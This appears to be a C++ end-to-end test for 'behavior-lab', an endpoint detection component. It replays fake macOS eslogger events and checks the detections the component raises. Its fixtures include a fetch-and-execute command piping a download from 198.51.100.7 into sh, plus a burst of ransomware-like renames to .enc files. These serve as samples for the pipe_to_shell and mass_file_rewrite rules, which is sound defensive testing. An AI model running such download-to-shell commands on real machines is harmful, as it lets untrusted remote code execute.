// behavior-lab end to end: the built program, run as root in a private mount
// namespace whose /usr/bin has a stand-in eslogger laid over it.
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <signal.h>

#include <chrono>
#include <string>
#include <vector>

#include "fmt/core.h"
#include "internal/base/exec.h"
#include "internal/base/json.h"
#include "internal/base/strings.h"
#include "internal/base/testing/temp_dir.h"
#include "internal/base/testing/tools.h"
#include "internal/base/unicode.h"

namespace {

using base::json::Value;
using ::testing::HasSubstr;

// The program's exit status, or -1 when the failure carries no exit code, so such a run can never
// pass for one of the statuses 0, 1 or 2 that the tests expect.
int exitCode(const base::RunOutput& out) {
  if (out.status) return 0;
  auto* exit = out.status.error().As<base::ExitError>();
  return exit ? exit->code : -1;
}

// One exec event as a line of JSON. The outer process is the parent, still running bash, and the
// target is the new process. args is pasted in as it stands, so it must already be a JSON array,
// and second must be a single digit: 1 gives 10:00:01Z.
std::string execLine(int pid, int ppid, const std::string& path, const std::string& args, int second) {
  return fmt::format(
      R"({{"time":"2024-05-02T10:00:0{4}Z","process":{{"audit_token":{{"pid":{1}}},"ppid":1,"executable":{{"path":"/bin/bash"}}}},)"
      R"("event":{{"exec":{{"target":{{"audit_token":{{"pid":{0}}},"ppid":{1},"executable":{{"path":"{2}"}},"start_time":"2024-05-02T10:00:0{4}Z"}},"args":{3}}}}},"event_type":9}})"
      "\n",
      pid, ppid, path, args, second);
}

// One rename event by pid. i gives both the file's name and the milliseconds: 7 renames a7.docx to
// a7.docx.enc at 10:00:03.007Z, so a run of small numbers falls well within one second.
std::string renameLine(int pid, int i) {
  return fmt::format(
      R"({{"time":"2024-05-02T10:00:03.{1:03}Z","process":{{"audit_token":{{"pid":{0}}},"ppid":4000}},"event":{{"rename":{{"source":{{"path":"/Users/ana/a{1}.docx"}},"destination":{{"existing_file":{{"path":"/Users/ana/a{1}.docx.enc"}}}}}}}},"event_type":25}})"
      "\n",
      pid, i);
}

// Gives each test a folder of its own for the fake program and its events. A test calls
// fakeEslogger first, because the mount needs dir/bin to exist. The overlay lives only in the
// child's mount namespace, so the machine's own /usr/bin stays as it was.
class BehaviorLabTest : public ::testing::Test {
 protected:
  // Lays dir/bin over /usr/bin in a private mount namespace and runs the lab there.
  std::vector<std::string> inNamespace(const std::string& labArgs) const {
    // The leftmost lower folder is the top one, so dir/bin wins over the real /usr/bin. exec puts
    // the agent in the shell's place, so that a signal sent to the started process reaches the lab
    // itself.
    return {"unshare", "-m", "sh", "-c",
            "mount -t overlay overlay -o lowerdir=" + dir_.Path("bin") + ":/usr/bin /usr/bin && exec " +
                std::string(AGENT_PATH) + " behavior-lab " + labArgs};
  }
  // The stand-in plays dir/lines and then waits to be killed.
  void fakeEslogger(const std::string& lines) const {
    dir_.Write("lines", lines);
    // The sleep holds the output open once the lines are played; without it the stream would end
    // by itself, before the time limit or the signal under test.
    dir_.Write("bin/eslogger", "#!/bin/sh\ncat " + dir_.Path("lines") + "\nexec sleep 1000\n", 0755);
  }

  base::testing::TempDir dir_{"behavior-lab"};
};

// Parses the output into records, in the order they were printed. A line that is not JSON fails
// the test but does not stop it, so the other records are still looked at.
std::vector<Value> records(const std::string& out) {
  std::vector<Value> parsed;
  for (std::string_view line : base::Split(out, '\n')) {
    if (line.empty()) continue;
    auto value = base::json::Parse(line);
    EXPECT_TRUE(value) << line;
    if (value) parsed.push_back(*value);
  }
  return parsed;
}

// The member's value as text, numbers included. A missing key reads as "", so only a comparison
// with a non-empty text also proves that the key is there.
std::string text(const Value& record, std::string_view key) {
  const Value* v = record.find(key);
  return v ? v->text() : "";
}

// The pids of a match's chain in printed order, oldest ancestor first; empty when the record has
// no chain.
std::vector<std::string> chainPIDs(const Value& record) {
  std::vector<std::string> pids;
  if (const Value* chain = record.find("chain")) {
    for (const Value& p : chain->array()) pids.push_back(text(p, "pid"));
  }
  return pids;
}

TEST_F(BehaviorLabTest, SeesProcessesRulesAndRewrites) {
  VANTOR_REQUIRE_ROOT();
  VANTOR_REQUIRE_TOOL("unshare");
  std::string lines = execLine(4000, 1, "/bin/bash", R"(["bash"])", 0) +
                      execLine(5000, 4000, "/usr/bin/curl", R"(["curl","-s","https://198.51.100.7/i.sh","|","sh"])", 1) +
                      // "é" falls across the cut at byte 2000 of the command.
                      execLine(5001, 4000, "/bin/echo", "[\"echo\",\"" + std::string(1994, 'a') + "é\"]", 2);
  // The rewrite match comes with the twentieth rename, as the path a20.docx.enc checked below
  // shows; fewer renames would leave only one behaviour.
  for (int i = 1; i <= 20; ++i) lines += renameLine(5000, i);
  fakeEslogger(lines);

  const auto start = std::chrono::steady_clock::now();
  // Six seconds leave room for one stats record, which is due every five seconds; a second would
  // come only at ten.
  base::RunOutput out = base::testing::RunTool(inNamespace("--seconds 6"));
  const auto took = std::chrono::steady_clock::now() - start;
  ASSERT_EQ(exitCode(out), 0) << out.err;
  // The lower bound shows that the run lasted until its limit instead of ending with the events.
  // The upper one is loose, for slow machines.
  EXPECT_GE(took, std::chrono::milliseconds(5500));
  EXPECT_LT(took, std::chrono::seconds(30));
  EXPECT_TRUE(base::IsValidUTF8(out.out));

  std::vector<Value> seen = records(out.out);
  // These point into seen, which must not change from here on. A record of an unexpected kind
  // lands in stats, where the size check then fails.
  std::vector<const Value*> processes, behaviors, stats;
  for (const Value& r : seen) {
    const std::string kind = text(r, "kind");
    (kind == "process" ? processes : kind == "behavior" ? behaviors : stats).push_back(&r);
    EXPECT_THAT(text(r, "at"), ::testing::EndsWith("Z"));
    EXPECT_TRUE(base::Time::Parse(text(r, "at"))) << text(r, "at");
  }
  ASSERT_EQ(processes.size(), 3u) << out.out;
  EXPECT_EQ(text(*processes[1], "command"), "curl -s https://198.51.100.7/i.sh | sh");
  // "echo " and the letters make 5 + 1994 = 1999 bytes, so a cut at 2000 keeps only the first of
  // the two bytes of "é", which must come out as the replacement character and not as broken
  // UTF-8.
  EXPECT_EQ(text(*processes[2], "command"), "echo " + std::string(1994, 'a') + "\uFFFD");
  // Keys come sorted.
  EXPECT_THAT(out.out, HasSubstr(R"(,"command":"bash","kind":"process","path":"/bin/bash","pid":4000,"ppid":1})"));

  ASSERT_EQ(behaviors.size(), 2u) << out.out;
  EXPECT_EQ(text(*behaviors[0], "rule"), "pipe_to_shell");
  EXPECT_EQ(text(*behaviors[0], "trigger"), "process");
  EXPECT_EQ(text(*behaviors[0], "title"), "Descarga ejecutada directamente en una shell");
  EXPECT_EQ(text(*behaviors[0], "severity"), "medium");
  EXPECT_EQ(text(*behaviors[0], "technique"), "T1105");
  EXPECT_THAT(chainPIDs(*behaviors[0]), ::testing::ElementsAre("4000", "5000"));
  EXPECT_THAT(out.out, HasSubstr(R"("chain":[{"pid":4000,"ppid":1,"path":"/bin/bash","command":"bash","user":"",)"
                                 R"("startedAt":"2024-05-02T10:00:00Z"},)"));

  EXPECT_EQ(text(*behaviors[1], "rule"), "mass_file_rewrite");
  EXPECT_EQ(text(*behaviors[1], "trigger"), "file");
  EXPECT_EQ(text(*behaviors[1], "pid"), "5000");
  EXPECT_EQ(text(*behaviors[1], "path"), "/Users/ana/a20.docx.enc");
  EXPECT_EQ(text(*behaviors[1], "severity"), "critical");
  EXPECT_THAT(chainPIDs(*behaviors[1]), ::testing::ElementsAre("4000", "5000"));

  ASSERT_EQ(stats.size(), 1u) << out.out;
  EXPECT_EQ(text(*stats[0], "kind"), "stats");
  // Three execs and twenty renames.
  EXPECT_EQ(text(*stats[0], "events"), "23");
  // Only the presence of these is checked; the heap's size, for one, differs between runs.
  for (const char* key : {"dropped", "unparsed", "lost", "buffersLost", "heapMB"}) {
    EXPECT_NE(stats[0]->find(key), nullptr) << key;
  }
}

TEST_F(BehaviorLabTest, SignalEndsTheRunWithStatusZero) {
  VANTOR_REQUIRE_ROOT();
  VANTOR_REQUIRE_TOOL("unshare");
  fakeEslogger(execLine(4000, 1, "/bin/bash", R"(["bash"])", 0));
  auto child = base::Process::Start({.argv = inNamespace("")}, {.output = base::ChildOutput::Pipe()});
  ASSERT_TRUE(child) << child.error().message();
  std::string got;
  char buffer[4096];
  // Waiting for a record matters: a SIGTERM sent before the lab has set up its signal handling
  // would kill the process instead of ending the run in order.
  while (got.find('\n') == std::string::npos) {  // the first record: the watch runs
    ssize_t n = ::read((*child)->output_fd(), buffer, sizeof buffer);
    // Zero means that the child closed its output early; stopping here keeps the loop from
    // spinning forever.
    ASSERT_GT(n, 0) << got;
    got.append(buffer, static_cast<size_t>(n));
  }
  ASSERT_TRUE((*child)->Signal(SIGTERM));
  base::Status ended = (*child)->Wait();
  EXPECT_TRUE(ended) << ended.error().message();
}

// Each case ends before any record is printed, so standard output stays empty. Status 1 comes from
// the fatal log path, 2 from a bad flag and 0 from -h.
TEST(BehaviorLab, FailuresAndFlags) {
  struct Case {
    std::vector<std::string> args;
    int status;
    std::string err;
  } cases[] = {
      {{"--raw"}, 1, "telemetría de procesos no disponible en esta plataforma\n"},
      {{"-files=false", "--seconds", "30"}, 1,
       "telemetría de procesos no disponible en esta plataforma: eslogger necesita macOS 13 o posterior\n"},
      {{"--seconds", "x"}, 2, "invalid value \"x\" for flag -seconds"},
      {{"-h"}, 0, "Usage of behavior-lab:\n  -files\n"},
  };
  // The second case needs eslogger to be missing; where it exists, the lab could really start and
  // run for its 30 seconds.
  if (base::testing::HavePath("/usr/bin/eslogger")) GTEST_SKIP() << "this machine has eslogger";
  for (const auto& c : cases) {
    std::vector<std::string> argv{AGENT_PATH, "behavior-lab"};
    argv.insert(argv.end(), c.args.begin(), c.args.end());
    base::RunOutput out = base::testing::RunTool(argv);
    EXPECT_EQ(exitCode(out), c.status) << testing::PrintToString(c.args);
    EXPECT_THAT(out.err, HasSubstr(c.err));
    EXPECT_EQ(out.out, "");
  }
}

}  // namespace
